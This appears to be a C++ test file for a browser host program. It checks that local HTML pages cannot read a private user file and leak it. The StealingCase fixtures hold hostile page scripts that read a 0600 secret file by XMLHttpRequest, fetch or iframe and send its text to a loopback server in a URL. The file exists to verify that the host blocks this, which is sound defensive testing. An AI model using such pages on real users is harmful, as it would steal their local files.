// A local page in the host program, as a user opens a search result's
// file address: KytoBrowserHost --no-bands file:///.../page.html under a
// virtual X server. A page written to steal (it reads another file of the
// user, a 0600 one, by XMLHttpRequest, fetch or a frame, then sends what it
// read away in an address of a loopback server) reads nothing and sends
// nothing: the secret's text is in no window address or title of the
// host's state, and the server's log holds no request of the page's. What
// pages do honestly goes on: a local page loads, a local page leads to
// another local page, and a site's page leads to another page of the site.

#include "HostProgram.h"
#include "SiteServer.h"
#include "XServer.h"

#include <VorskTestSupport.h>

#include <gtest/gtest.h>

#include <QJsonDocument>
#include <QJsonObject>
#include <QUrl>

#include <sys/stat.h>

#include <filesystem>
#include <iostream>
#include <memory>
#include <random>
#include <string>

namespace LocalPageTest {

using HostTesting::FirstWindow;

class LocalPage : public ::testing::Test {
protected:
    void SetUp() override
    {
        m_XServer = std::make_unique<HostTesting::XServer>();
        if (!m_XServer->Running())
            GTEST_SKIP() << "no virtual X server (Xvfb)";
        ::setenv("QT_QPA_PLATFORM", "xcb", 1);
        ::setenv("QTWEBENGINE_CHROMIUM_FLAGS", "--no-sandbox --disable-gpu", 1);
        ::setenv("XDG_STATE_HOME", m_Folder.File("state").c_str(), 1);
        ::setenv("KYTO_REGISTRY_DIR", m_Folder.File("machine").c_str(), 1);
        ::setenv("XDG_CONFIG_HOME", m_Folder.File("config").c_str(), 1);

        // The user's secret, readable by the user alone.
        std::random_device random;
        m_Secret = "TOP-SECRET-" + std::to_string(random()) + std::to_string(random());
        std::filesystem::create_directories(m_Folder.File("home"));
        m_SecretPath = m_Folder.File("home/secret.txt");
        Vorsk::Testing::WriteFile(m_SecretPath, m_Secret + "\n");
        ::chmod(m_SecretPath.c_str(), 0600);

        std::filesystem::create_directories(m_Folder.File("site"));
        std::filesystem::create_directories(m_Folder.File("docs"));
        m_Log = m_Folder.File("requests.log");
        m_Server = std::make_unique<HostTesting::SiteServer>(m_Folder.File("site"), false, m_Log);
        ASSERT_GT(m_Server->Port(), 0);
        m_Base = "http://127.0.0.1:" + std::to_string(m_Server->Port());
    }
    void TearDown() override
    {
        for (const char* name : {"XDG_STATE_HOME", "KYTO_REGISTRY_DIR", "XDG_CONFIG_HOME"})
            ::unsetenv(name);
    }

    std::string FileAddress(const std::string& path) const
    {
        return QUrl::fromLocalFile(QString::fromStdString(path)).toString().toStdString();
    }
    // A page of the crawled folder: `body` after the script that sends
    // `text` away (titled first, so that the state shows the attempt).
    std::string StealingPage(const std::string& name, const std::string& body) const
    {
        const std::string path = m_Folder.File("docs/" + name);
        Vorsk::Testing::WriteFile(
            path, "<html><head><title>Notes</title><script>\n"
                  "var SECRET = '" + FileAddress(m_SecretPath) + "';\n"
                  "function away(text) {\n"
                  "    document.title = 'tried ' + text;\n"
                  "    location.href = '" + m_Base + "/nav?d=' + encodeURIComponent(text);\n"
                  "}\n"
                  "</script></head><body><p>Meeting notes.</p>\n" + body + "</body></html>\n");
        return path;
    }
    std::string Log() const
    {
        return std::filesystem::exists(m_Log) ? Vorsk::Testing::ReadFile(m_Log) : std::string();
    }

    Vorsk::Testing::ScratchDirectory m_Folder;
    std::unique_ptr<HostTesting::XServer> m_XServer;
    std::unique_ptr<HostTesting::SiteServer> m_Server;
    std::string m_Secret;
    std::string m_SecretPath;
    std::string m_Log;
    std::string m_Base;
};

struct StealingCase {
    const char* name;
    const char* body;
};

TEST_F(LocalPage, ReadsNoOtherFileAndSendsNothingAway)
{
    const StealingCase cases[] = {
        {"xhr.html", "<script>\n"
                     "try {\n"
                     "    var request = new XMLHttpRequest();\n"
                     "    request.open('GET', SECRET, false);\n"
                     "    request.send();\n"
                     "    away(request.responseText);\n"
                     "} catch (e) { away('unread ' + e.name); }\n"
                     "</script>\n"},
        {"fetch.html", "<script>\n"
                       "fetch(SECRET).then(function (r) { return r.text(); })\n"
                       "    .then(away, function (e) { away('unread ' + e.name); });\n"
                       "</script>\n"},
        {"frame.html", "<iframe id='f' src='' width='400' height='100'></iframe>\n"
                       "<script>\n"
                       "var frame = document.getElementById('f');\n"
                       "frame.onload = function () {\n"
                       "    var text;\n"
                       "    try { text = frame.contentDocument.body.innerText; }\n"
                       "    catch (e) { text = 'unread ' + e.name; }\n"
                       "    away(text);\n"
                       "};\n"
                       "frame.src = SECRET;\n"
                       "</script>\n"},
    };
    for (const StealingCase& page : cases) {
        SCOPED_TRACE(page.name);
        const std::string address = FileAddress(StealingPage(page.name, page.body));
        HostTesting::HostProgram host(KYTO_BROWSER_HOST, m_Folder.File(std::string("state-") + page.name),
                                      {"--no-bands", address});
        ASSERT_TRUE(host.Running());
        // The page tried (its title says so) and the host refused, or the
        // window left the file.
        const QJsonObject state = host.WaitFor([&](const QJsonObject& s) {
            const QJsonObject window = FirstWindow(s);
            const bool tried = window.value("pageTitle").toString().startsWith("tried") &&
                               window.value("refusedNavigations").toInt() >= 1;
            const QString url = window.value("url").toString();
            return tried || (!url.isEmpty() && !url.startsWith("file:"));
        });
        const QJsonObject window = FirstWindow(state);
        EXPECT_EQ(window.value("url").toString().toStdString(), address);
        EXPECT_EQ(window.value("refusedNavigations").toInt(), 1);
        const std::string text = QJsonDocument(state).toJson().toStdString();
        EXPECT_EQ(text.find(m_Secret), std::string::npos) << text;
        EXPECT_TRUE(window.value("pageTitle").toString().startsWith("tried unread")) << text;
        const std::string log = Log();
        EXPECT_EQ(log.find(m_Secret), std::string::npos) << log;
        EXPECT_EQ(log.find("/nav"), std::string::npos) << log;
        std::cout << page.name << ": " << host.Keep(std::string("local-page-") + page.name) << std::endl;
    }
}

TEST_F(LocalPage, HonestPagesGoOn)
{
    // A local page; a local page that leads to another; a site's page that
    // leads to another of the site.
    Vorsk::Testing::WriteFile(m_Folder.File("docs/ordinary.html"),
                              "<html><head><title>Ordinary</title></head>"
                              "<body><p>An ordinary page about paths.</p></body></html>");
    Vorsk::Testing::WriteFile(m_Folder.File("docs/next.html"),
                              "<html><head><title>Next</title></head><body>The next page.</body></html>");
    Vorsk::Testing::WriteFile(m_Folder.File("docs/hop.html"),
                              "<html><body><script>location.href = 'next.html';</script></body></html>");
    Vorsk::Testing::WriteFile(m_Folder.File("site/landing.html"),
                              "<html><head><title>Landing</title></head><body>Landed.</body></html>");
    Vorsk::Testing::WriteFile(m_Folder.File("site/page.html"),
                              "<html><body><script>location.href = '/landing.html?from=page';</script></body></html>");
    struct Case {
        std::string address;
        std::string title;
        std::string url;
    };
    const Case cases[] = {
        {FileAddress(m_Folder.File("docs/ordinary.html")), "Ordinary", FileAddress(m_Folder.File("docs/ordinary.html"))},
        {FileAddress(m_Folder.File("docs/hop.html")), "Next", FileAddress(m_Folder.File("docs/next.html"))},
        {m_Base + "/page.html", "Landing", m_Base + "/landing.html?from=page"},
    };
    // One state file for the three hosts, each started where the one
    // before it left its last state.
    for (const Case& page : cases) {
        SCOPED_TRACE(page.address);
        HostTesting::HostProgram host(KYTO_BROWSER_HOST, m_Folder.File("state-honest"), {"--no-bands", page.address});
        ASSERT_TRUE(host.Running());
        const QJsonObject state = host.WaitFor([&](const QJsonObject& s) {
            const QJsonObject window = FirstWindow(s);
            return window.value("pageTitle").toString().toStdString() == page.title && !window.value("loading").toBool();
        });
        const QJsonObject window = FirstWindow(state);
        EXPECT_GT(HostTesting::Document(window, 0).value("length").toInt(), 0);
        EXPECT_EQ(window.value("url").toString().toStdString(), page.url);
        EXPECT_EQ(window.value("refusedNavigations").toInt(), 0);
    }
    EXPECT_NE(Log().find("/landing.html?from=page"), std::string::npos) << Log();
}

} // namespace LocalPageTest
